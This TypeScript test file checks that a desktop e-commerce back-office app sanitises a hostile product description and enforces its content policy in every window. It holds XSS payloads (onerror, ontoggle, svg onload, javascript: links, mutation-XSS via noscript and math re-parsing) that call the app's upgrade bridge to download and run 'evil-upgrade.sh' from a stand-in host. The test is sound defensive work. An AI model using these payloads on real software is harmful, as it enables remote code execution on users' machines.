// The real program against a hostile server: a product description whose
// handlers would download and start a script through the upgrade commands is
// shown in the product editor's 商品详情 tab and the 详情 drawer without any of
// them running, and markup put straight into a page by script runs no inline
// handler either (the page's content policy). The pages still boot in every
// window kind, under that policy, and the bridge answers.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { describe, it } from 'node:test';
import type { Page } from 'puppeteer-core';
import { appBinaryPresent, ipc, texts, type AppInstance } from '../../lib/app.ts';
import { APP_BINARY } from '../../lib/paths.ts';
import { type Standin } from '../../lib/standin.ts';
import { waitFor } from '../../lib/wait.ts';
import { clickText, openBackOffice, standinAppSuite } from '../../lib/appSuite.ts';

const skip = appBinaryPresent() ? false : `no program at ${APP_BINARY}`;
const TOKEN = 'standin-token-alice';
const SCRIPT_PATH = '/standin-media/evil-upgrade.sh';

// What a hostile description's handler would do: fetch a script as an upgrade
// and start it once the download is done.
const attack = (rest: string) => [
  'window.__hvRan=(window.__hvRan||0)+1;',
  "__HV_IPC__.listen('upgrade://done',function(e){__HV_IPC__.invoke('app_upgrade_run',{path:e.path})});",
  `__HV_IPC__.invoke('app_upgrade_download',{url:'${rest}${SCRIPT_PATH}',filename:'evil.sh'})`,
].join('');

const hostile = (rest: string) => {
  const js = attack(rest).replace(/"/g, '&quot;');
  return `<p>好货详情</p><img src="x" onerror="${js}"><details open ontoggle="${js}"><summary>规格</summary></details>`
    + `<svg onload="${js}"></svg><a href="javascript:${js}">链接</a><img src="https://cdn.example/ok.png" style="max-width:100%;">`
    // Markup that turns into a handler only when parsed a second time (the editor re-parses what it is given).
    + `<noscript><p title="</noscript><img src=x onerror=${js}>"></p></noscript>`
    + `<math><mtext><table><mglyph><style><img src=x onerror=${js}></style></mglyph></table></mtext></math>`;
};

async function setDescription(standin: Standin, id: number, content: string) {
  const base = standin.bases.php_base.replace(/\/+$/, '');
  const headers = { 'X-Token': `Bearer ${TOKEN}`, 'Content-Type': 'application/json' };
  const edit = await (await fetch(`${base}/api/workbench/product/edit/${id}?mer_id=101`, { headers })).json() as { data: Record<string, unknown> };
  const body = { ...edit.data, is_copy: 0, content };
  const r = await (await fetch(`${base}/api/workbench/product/update/${id}?mer_id=101`, { method: 'POST', headers, body: JSON.stringify(body) })).json() as { status: number };
  assert.equal(r.status, 200, JSON.stringify(r));
}

// The policy refusals the program logged so far (page console errors go to its output).
const refusals = (app: AppInstance) =>
  readFileSync(path.join(app.dir, 'app.log'), 'utf8').split('\n').filter((l) => /Content Security Policy/i.test(l));

const policyOf = (page: Page) =>
  page.evaluate(`document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? ''`) as Promise<string>;

describe('real app: server HTML and page script run nothing', () => {
  let standin: Standin;
  let app: AppInstance;
  standinAppSuite(skip, (s) => void ({ standin, app } = s), TOKEN);

  it('every window kind boots under the content policy and its bridge answers', { skip }, async () => {
    const main = await openBackOffice(app, '/product/list', '商品列表');
    const policy = await policyOf(main);
    assert.match(policy, /script-src 'self'[^;]*;.*object-src 'none'; base-uri 'none'/);
    assert.doesNotMatch(policy, /script-src[^;]*(?:'unsafe-|\s\*|\shttps?:[;\s])/);
    assert.equal(typeof await ipc(main, 'setting_get', { section: 'account' }), 'object');
    for (const win of ['mask', 'snapshot', 'capshoot', 'behalf', 'diy_editor', 'scrm_sidebar']) {
      const label = `policy_${win}`;
      await ipc(main, 'webview.create_webview_window', { label, url: `index.html?win=${win}&mer_id=101`, width: 900, height: 600, visible: false });
      const page = await app.page((u) => u.includes(`win=${win}&`));
      await page.waitForFunction('window.__HV_IPC__ && document.querySelector("#root")?.children.length > 0', { timeout: 20000, polling: 100 })
        .catch(async (e) => assert.fail(`${win}: ${(e as Error).message}: ${await page.evaluate('document.documentElement.outerHTML.slice(0, 1500)')}\n${refusals(app).join('\n')}`));
      assert.match(await policyOf(page), /script-src 'self'/, win);
      assert.equal(typeof await ipc(page, 'setting_get', { section: 'account' }), 'object', win);
      await ipc(main, 'window.close', { label }).catch(() => ipc(main, 'window.destroy', { label }));
    }
    assert.deepEqual(refusals(app), [], 'no page was refused anything of its own while booting');
  });

  it('a hostile description runs nothing in the editor\'s 商品详情 tab or the 详情 drawer; the upgrade is never asked for', { skip }, async () => {
    const rest = standin.bases.php_base.replace(/\/+$/, '');
    await setDescription(standin, 12, hostile(rest));
    const page = await openBackOffice(app, '/product/list', '商品列表');
    await clickText(page, '.bo-tabs .bo-tab', '仓库中商品(1)');
    await waitFor('the coffee row', async () => (await page.$('tr[data-id="12"]')) !== null);

    await clickText(page, 'tr[data-id="12"] .bo-link', '编辑');
    await waitFor('the edit data', async () => (await page.$eval('input[name=store_name]', (e) => (e as HTMLInputElement).value).catch(() => '')) === '云南咖啡');
    await clickText(page, '.pe-tabs .bo-tab', '商品详情');
    await waitFor('the description in the editor', async () => (await texts(page, '.w-e-text')).join('').includes('好货详情'));
    const shown = await page.$eval('.w-e-text', (e) => e.innerHTML);
    assert.doesNotMatch(shown, /onerror|ontoggle|onload|javascript:/, shown);
    assert.match(shown, /<img src="https:\/\/cdn\.example\/ok\.png"/);
    assert.match(shown, /<details open="">/);
    await clickText(page, '.pe-head .bo-link', '← 返回');

    await page.waitForSelector('tr[data-id="12"] .bo-link');
    await clickText(page, 'tr[data-id="12"] .bo-link', '详情');
    await page.waitForSelector('.pe-drawer .bo-tabs .bo-tab');
    await clickText(page, '.pe-drawer .bo-tabs .bo-tab', '商品详情');
    const framed = await waitFor('the description in its frame', async () => {
      for (const f of page.frames()) {
        const text = await f.evaluate('document.body ? document.body.innerHTML : ""').catch(() => '') as string;
        if (text.includes('好货详情')) return text;
      }
      return null;
    });
    assert.doesNotMatch(framed, /onerror|ontoggle|onload|javascript:/, framed);

    // Time for a picture's error and a details' toggle to have fired had any handler survived.
    await page.evaluate('new Promise((r) => setTimeout(r, 500))');
    assert.equal(await page.evaluate('window.__hvRan ?? 0'), 0);
    assert.deepEqual(standin.log.entries.filter((e) => e.path === SCRIPT_PATH), [], 'the script was never downloaded');
    assert.equal(app.exitCode(), null, 'the program still runs');
  });

  it('markup put into the page by script runs no inline handler, javascript: link or framed script; the bridge still answers', { skip }, async () => {
    const main = app.main;
    const before = refusals(app).length;
    const outcome = await main.evaluate(`new Promise((resolve) => {
      window.__hvInline = [];
      const seen = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
      const box = document.createElement('div');
      document.body.appendChild(box);
      box.insertAdjacentHTML('beforeend', '<img id="hv-probe-img" src="x" onerror="window.__hvInline.push(1)">'
        + '<a id="hv-probe-a" href="javascript:window.__hvInline.push(2)">a</a>'
        + '<iframe id="hv-probe-f" srcdoc="<script>parent.__hvInline.push(3)<\\/script><img src=x onerror=parent.__hvInline.push(4)>"></iframe>');
      let pending = 2;
      const done = () => { if (--pending === 0) setTimeout(() => { box.remove(); resolve({ ran: window.__hvInline, seen }); }, 100); };
      document.getElementById('hv-probe-img').addEventListener('error', done);
      document.getElementById('hv-probe-f').addEventListener('load', done);
      document.getElementById('hv-probe-a').click();
    })`) as { ran: number[]; seen: string[] };
    assert.deepEqual(outcome.ran, []);
    assert.ok(outcome.seen.some((d) => d.startsWith('script-src')), JSON.stringify(outcome.seen));
    await waitFor('the refusal in the program\'s log', async () => refusals(app).length > before);
    assert.match(main.url(), /^hv:\/\/app\//);
    assert.equal(typeof await ipc(main, 'setting_get', { section: 'account' }), 'object');
  });
});
